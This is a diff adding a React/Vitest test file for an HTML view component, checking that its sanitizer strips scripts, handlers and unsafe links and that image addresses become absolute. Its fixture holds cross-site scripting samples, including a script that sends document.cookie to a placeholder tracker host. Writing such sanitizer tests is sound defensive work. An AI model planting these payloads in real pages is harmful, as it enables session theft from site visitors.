@@ -1,0 +1,112 @@
+import { fireEvent, screen } from '@testing-library/react';
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
+import {
+  resetIntersectionMocking,
+  setupIntersectionMocking,
+} from 'react-intersection-observer/test-utils';
+import { renderView } from '@/test/theme';
+import { absolutizeContentSources } from './contentAddresses';
+import { HtmlContentView } from './HtmlContentView';
+import { sanitizeHtml } from './sanitizeHtml';
+
+const SITE = 'https://velmran.ir';
+
+const DIRTY = `
+<h3>حامیان سلامت</h3>
+<ul><li>شرکت داروپخش</li><li>بیمه تأمین سلامت</li></ul>
+<img src="${SITE}/Content/images/logo.png" alt="لوگو" onerror="alert('xss')">
+<script>fetch('https://tracker.example/?c=' + document.cookie)</script>
+<iframe src="https://ads.example/banner"></iframe>
+<p><a href="javascript:alert(1)">دریافت فایل</a> <a href="https://velmran.ir/contact">تماس</a> <a href="mailto:info@velmran.ir">ایمیل</a></p>
+<video controls poster="${SITE}/Content/poster.jpg"><source src="${SITE}/Content/intro.mp4"></video>
+<p style="position: fixed; top: 0; color: red; background: url(https://t.example/p.gif)">متن</p>`;
+
+function clean(html: string) {
+  const template = document.createElement('template');
+  template.innerHTML = sanitizeHtml(html);
+  return template.content;
+}
+
+describe('the HTML view', () => {
+  beforeEach(() => setupIntersectionMocking(vi.fn));
+  afterEach(() => resetIntersectionMocking());
+
+  it('cleans scripts, handlers, javascript: links and frames, keeping text, pictures, lists and videos', () => {
+    const content = clean(DIRTY);
+    expect(content.querySelector('script, iframe')).toBeNull();
+    expect(content.querySelector('[onerror]')).toBeNull();
+    expect(content.querySelector('a[href^="javascript"]')).toBeNull();
+    expect(content.textContent).toContain('دریافت فایل');
+    expect(content.querySelectorAll('li')).toHaveLength(2);
+    expect(content.querySelector('img')?.getAttribute('src')).toBe(
+      `${SITE}/Content/images/logo.png`,
+    );
+    expect(content.querySelector('video source')?.getAttribute('src')).toBe(
+      `${SITE}/Content/intro.mp4`,
+    );
+    expect(content.querySelector('a[href="https://velmran.ir/contact"]')).not.toBeNull();
+    // Colour stays; what could overlay the page or call out does not.
+    expect(content.querySelector('p[style]')?.getAttribute('style')).toBe('color: red');
+  });
+
+  it.each([
+    [
+      'a double-quoted source gets the site in front',
+      '<img src="/Content/a.png">',
+      `<img src="${SITE}/Content/a.png">`,
+    ],
+    [
+      'every occurrence is rewritten',
+      '<img src="/Content/a.png"><img src="/Content/b.png">',
+      `<img src="${SITE}/Content/a.png"><img src="${SITE}/Content/b.png">`,
+    ],
+    ['single quotes stay as they are', "<img src='/Content/a.png'>", "<img src='/Content/a.png'>"],
+    ['a capitalised attribute stays', '<img SRC="/Content/a.png">', '<img SRC="/Content/a.png">'],
+    ['a lower-case path stays', '<img src="/content/a.png">', '<img src="/content/a.png">'],
+    ['other relative addresses stay', '<img src="/Upload/a.png">', '<img src="/Upload/a.png">'],
+  ])('makes "/Content" picture addresses absolute: %s', (_case, html, expected) => {
+    expect(absolutizeContentSources(html, SITE)).toBe(expected);
+  });
+
+  it('shows the content with its videos and opens only safe links outside the app', async () => {
+    const open = vi.spyOn(window, 'open').mockReturnValue(null);
+    renderView(
+      <HtmlContentView data={DIRTY.replaceAll(`${SITE}/Content`, '/Content')} lang="fa" />,
+    );
+
+    expect(
+      await screen.findByRole('heading', { name: 'حامیان سلامت' }, { timeout: 5000 }),
+    ).toBeInTheDocument();
+    expect(screen.getByRole('img', { name: 'لوگو' })).toHaveAttribute(
+      'src',
+      expect.stringMatching(/^https?:\/\/[^/]+\/Content\/images\/logo\.png$/),
+    );
+    expect(document.querySelector('[data-video-url$="/Content/intro.mp4"]')).not.toBeNull();
+    expect(document.querySelector('video')).toBeNull(); // no player until it is on screen
+
+    fireEvent.click(screen.getByText('دریافت فایل'));
+    expect(open).not.toHaveBeenCalled();
+    fireEvent.click(screen.getByRole('link', { name: 'تماس' }));
+    expect(open).toHaveBeenCalledWith(
+      'https://velmran.ir/contact',
+      '_blank',
+      'noopener,noreferrer',
+    );
+    fireEvent.click(screen.getByRole('link', { name: 'ایمیل' }));
+    expect(open).toHaveBeenLastCalledWith(
+      'mailto:info@velmran.ir',
+      '_blank',
+      'noopener,noreferrer',
+    );
+  });
+
+  it('shows nothing, and fails on nothing, without data', async () => {
+    const { container } = renderView(<HtmlContentView data={null} lang="en" />);
+    await screen.findByText(
+      (_text, element) => element?.getAttribute('lang') === 'en',
+      {},
+      { timeout: 5000 },
+    );
+    expect(container.textContent).toBe('');
+  });
+});
